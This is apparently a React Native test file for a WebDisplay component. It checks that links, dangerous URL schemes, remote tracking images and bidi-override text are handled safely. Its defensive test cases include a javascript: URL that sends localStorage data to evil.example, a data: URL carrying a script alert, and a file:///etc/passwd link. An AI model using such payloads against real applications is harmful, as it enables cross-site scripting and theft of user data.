import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { Image } from 'react-native';

import { externalUrlFake } from '@test/platform/externalUrl';

import { WebDisplay } from './WebDisplay';

const draw = (html: string) => render(<WebDisplay html={html} baseStyle={{ color: '#fff' }} />);

beforeEach(() => externalUrlFake.reset());

describe("a description's link", () => {
  test.each([
    [
      'a web link opens outside',
      '<a href="https://acme.example/pauta">a pauta</a>',
      'a pauta',
      'https://acme.example/pauta',
    ],
    [
      'a mail link opens outside',
      '<a href="mailto:ana@acme.example">escreva</a>',
      'escreva',
      'mailto:ana@acme.example',
    ],
    [
      'a text naming another host shows the target',
      '<a href="https://evil.example/">https://intranet.example/login</a>',
      'https://evil.example/',
      'https://evil.example/',
    ],
  ])('%s', (_case, html, shown, opened) => {
    draw(html);
    fireEvent.press(screen.getByText(shown));
    expect(externalUrlFake.opened).toEqual([opened]);
  });

  test.each([
    ['javascript:fetch("https://evil.example/"+localStorage.passport)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['file:///etc/passwd'],
  ])('of scheme %j opens nothing', (href) => {
    draw(`<a href='${href}'>abrir</a>`);
    fireEvent.press(screen.getByText('abrir'));
    expect(externalUrlFake.opened).toEqual([]);
    expect(externalUrlFake.refused).toHaveLength(1);
  });
});

test('remote pictures are never fetched; a picture written into the text shows', async () => {
  // The size is the first thing the renderer asks of a picture's address, with callbacks.
  const measured = jest.spyOn(Image, 'getSize') as unknown as jest.Mock<
    void,
    [string, (width: number, height: number) => void]
  >;
  measured.mockImplementation((_uri, success) => success(8, 8));
  draw(
    ['http://tracker.example/pixel.png', '//tracker.example/b.gif', 'data:image/png;base64,iVBO']
      .map((src) => `<img src="${src}">`)
      .join(''),
  );
  await act(async () => {});
  expect(measured.mock.calls.map(([uri]) => uri)).toEqual(['data:image/png;base64,iVBO']);
  measured.mockRestore();
});

test('a bidi override in the description is shown, not obeyed', () => {
  draw('<p>invoice\u202Efdp.exe</p>');
  expect(screen.getByText('invoice[U+202E]fdp.exe')).toBeTruthy();
});
